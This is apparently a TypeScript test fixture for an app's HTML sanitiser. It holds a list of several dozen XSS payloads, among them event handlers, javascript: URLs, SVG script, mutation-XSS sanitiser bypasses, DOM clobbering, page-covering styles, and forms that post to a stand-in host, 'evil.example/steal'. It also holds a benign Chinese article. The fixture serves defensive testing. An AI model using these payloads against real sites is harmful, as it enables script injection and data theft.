/**
 * Server HTML for the tests of the sanitising profile: `HOSTILE`, markup that tries to run script,
 * navigate or submit, cover or restyle the app (mutation-XSS classes of HTML sanitisers included),
 * every script it could run reporting through `top.__hit`; `NORMAL`, an ordinary article.
 * `{{origin}}` stands for the stand-in back-end.
 */
export const EVIL = 'https://evil.example';
/**
 * Builds the script text that a payload would run: HIT('onclick') gives top.__hit('onclick'). The
 * tag ends up in the list the test compares with an empty one, so a failure names the payload that
 * ran; keep tags distinct. Going through top lets a script inside a frame report to the app page,
 * where the list is read. Several payloads place this text in an unquoted attribute, where a space
 * would end the value, so tags must contain no spaces, and no quotes either, since the text sits
 * inside quoted attributes and a quoted string.
 */
const HIT = (tag: string) => `top.__hit('${tag}')`;

/** Hostile markup, one payload a line; every script it could run reports through `__hit`. */
export const HOSTILE = [
  // scripts and event handlers
  `<script>${HIT('script')}</script>`,
  `<img src="x" onerror="${HIT('img-onerror')}">`,
  `<div onclick="${HIT('onclick')}" onpointerdown="${HIT('pointerdown')}" ontouchstart="${HIT('touchstart')}" onmouseover="${HIT('mouseover')}">tap me</div>`,
  `<details open ontoggle="${HIT('ontoggle')}"><summary>s</summary>d</details>`,
  `<input autofocus onfocus="${HIT('onfocus')}">`,
  `<video><source onerror="${HIT('source-onerror')}"></video>`,
  `<body onload="${HIT('body-onload')}">`,
  `<marquee onstart="${HIT('marquee')}">m</marquee>`,
  `<a href="https://example.com/safe" title="</a><img src=x onerror=${HIT('mx-title')}>">https link</a>`,
  `<p><a href="https://example.com/ok"><b>https link with bold</b><img src="{{origin}}/media/tiny.png" alt="picture in a link"></a></p>`,
  // javascript: and data: addresses in every attribute that takes one
  `<a href="javascript:${HIT('a-js')}">js link</a>`,
  `<a href=" JaVaScRiPt:${HIT('a-js-case')}">js case</a>`,
  `<a href="java&#x09;script:${HIT('a-js-tab')}">js tab</a>`,
  `<a href="&#x6A;avascript:${HIT('a-js-entity')}">js entity</a>`,
  `<a href="data:text/html,&lt;script&gt;${HIT('a-data')}&lt;/script&gt;">data link</a>`,
  `<a href="#top">hash link</a><a href="relative/page">relative link</a><a href="http://example.com/plain">http link</a>`,
  `<img src="javascript:${HIT('img-js')}"><img src="data:image/svg+xml,&lt;svg onload='${HIT('img-data')}'&gt;">`,
  `<video poster="javascript:${HIT('poster-js')}" src="javascript:${HIT('video-js')}"></video>`,
  `<iframe src="javascript:${HIT('iframe-js')}"></iframe><iframe srcdoc="&lt;script&gt;parent.__hit('srcdoc')&lt;/script&gt;"></iframe>`,
  `<object data="javascript:${HIT('object-js')}"></object><embed src="javascript:${HIT('embed-js')}">`,
  `<form action="javascript:${HIT('form-js')}"><button>js form</button></form>`,
  `<button formaction="javascript:${HIT('formaction-js')}">js formaction</button>`,
  `<math><a xlink:href="javascript:${HIT('math-xlink')}">math link</a></math>`,
  // svg with script
  `<svg><script>${HIT('svg-script')}</script></svg>`,
  `<svg onload="${HIT('svg-onload')}"><a xlink:href="javascript:${HIT('svg-xlink')}"><text y="20">svg link</text></a></svg>`,
  `<svg><animate attributeName="href" to="javascript:${HIT('svg-animate')}"/><set attributeName="onmouseover" to="${HIT('svg-set')}"/></svg>`,
  // frames and plug-ins
  `<iframe src="https://example.com/"></iframe><object data="${EVIL}/x.swf"></object><embed src="${EVIL}/x.swf">`,
  // document-level elements
  `<meta http-equiv="refresh" content="0;url=${EVIL}/refresh">`,
  `<base href="${EVIL}/"><a href="after-base">link after base</a>`,
  `<link rel="stylesheet" href="${EVIL}/s.css">`,
  // forms, their buttons, image inputs and image maps
  `<form action="${EVIL}/steal" method="post"><input name="q" value="x"><button>提交</button><input type="submit" value="submit"><input type="image" src="{{origin}}/media/tiny.png" alt="image input"></form>`,
  `<form id="f1" action="${EVIL}/outside"></form><button form="f1">outside button</button>`,
  `<button formaction="${EVIL}/formaction">formaction</button><input type="image" formaction="${EVIL}/image" src="{{origin}}/media/tiny.png">`,
  `<form action="${EVIL}/nested-outer"><form action="${EVIL}/nested-inner"><button>nested</button></form></form>`,
  `<select onchange="${HIT('select')}"><option>o</option></select><textarea>t</textarea><label for="q">label</label>`,
  `<img src="{{origin}}/media/tiny.png" usemap="#m" width="200" height="80"><map name="m"><area shape="rect" coords="0,0,200,80" href="${EVIL}/area"></map>`,
  `<map name="m2"><area shape="default" href="javascript:${HIT('area-js')}"></map>`,
  // layers over the app and style sheets
  `<div style="position:fixed;inset:0;z-index:2147483647;background:red">fixed layer</div>`,
  `<div style="position: fixed !important; top: 0; left: 0; width: 100vw; height: 100vh; background: rgba(255,0,0,.9)">fixed important</div>`,
  `<div style="posi/**/tion:fixed;bottom:0;height:120px;width:100vw;background:#0f0">fixed with a comment</div>`,
  `<div style="position:sticky;top:0;height:3000px;background:blue;z-index:9">sticky layer</div>`,
  `<div style="position:absolute;top:-2000px;left:0;width:100vw;height:5000px;background:#f0f">absolute layer</div>`,
  `<div style="transform:translateY(-2000px);height:400px;background:orange">moved layer</div>`,
  `<div style="margin-top:-3000px;height:200px;background:#0ff">pulled layer</div>`,
  `<p style="background:url(${EVIL}/track.png);color:red">url style</p>`,
  `<style>header,[data-testid="my-bottom"]{display:none!important}*{background:red!important}</style>`,
  `<div><style>@import url(${EVIL}/x.css);body{visibility:hidden}</style>inner style</div>`,
  // known mutation-XSS classes of HTML sanitisers
  `<noscript><p title="</noscript><img src=x onerror=${HIT('mx-noscript')}>"></noscript>`,
  `<svg></p><style><a id="</style><img src=1 onerror=${HIT('mx-svg-style')}>">`,
  `<svg><foreignobject><p><style><img src=x onerror=${HIT('mx-foreign')}></style></p></foreignobject></svg>`,
  `<math><mi><style><img src=x onerror=${HIT('mx-mi-style')}></style></mi></math>`,
  `<select><template><style><img src=x onerror=${HIT('mx-select-template')}></style></template></select>`,
  `<table><td><style><img src=x onerror=${HIT('mx-table-style')}></style></td></table>`,
  `<xmp><img src=x onerror=${HIT('mx-xmp')}></xmp><listing>&lt;img src=x onerror=${HIT('mx-listing')}&gt;</listing>`,
  `<template><img src=x onerror=${HIT('mx-template')}></template>`,
  `<!--><img src=x onerror=${HIT('mx-comment')}>--><!-- --!><img src=x onerror=${HIT('mx-comment2')}> -->`,
  `<?xml-stylesheet href="${EVIL}/x.xsl"?><img src=x onerror=${HIT('mx-pi')}>`,
  `<img src="x\` \`<script>${HIT('mx-backtick')}</script>"\`>`,
  // clobbering of the app's and the sanitiser's names
  `<img name="getElementById"><form name="attributes"><input name="attributes"></form><a id="location" href="${EVIL}/clobber">clobber</a>`,
  // last: these leave a foreign element open that takes in all that follows
  `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=${HIT('mx-mglyph')}&gt;">`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${HIT('mx-form-math')}>`,
]
  .map((payload) => `<div>${payload}</div>`)
  .join('\n');

/**
 * The article test depends on this exact structure. It expects four paragraphs, with the centred
 * one third, so the video stays outside any p. It looks for b without an index, so a second bold
 * element would make that locator ambiguous. The video has only a src here, while the test expects
 * controls and a nested source of type video/mp4: those must come from the app's own handling, so
 * adding them here would hide a loss. The origin marker is filled in by replyWith, after the HTML
 * has been put into the fixture.
 */
export const NORMAL = [
  '<p>第一段：在游戏中练习轮流。</p>',
  '<p><b>加粗的要点</b>，<span style="color: rgb(230, 0, 18); font-size: 18px">红色的提示</span></p>',
  '<p style="text-align: center"><img src="{{origin}}/media/poster.jpg" alt="配图" style="width: 80%"></p>',
  '<video src="{{origin}}/media/sample.webm"></video>',
  '<p>更多内容见<a href="https://example.com/more">了解更多</a>。</p>',
].join('');
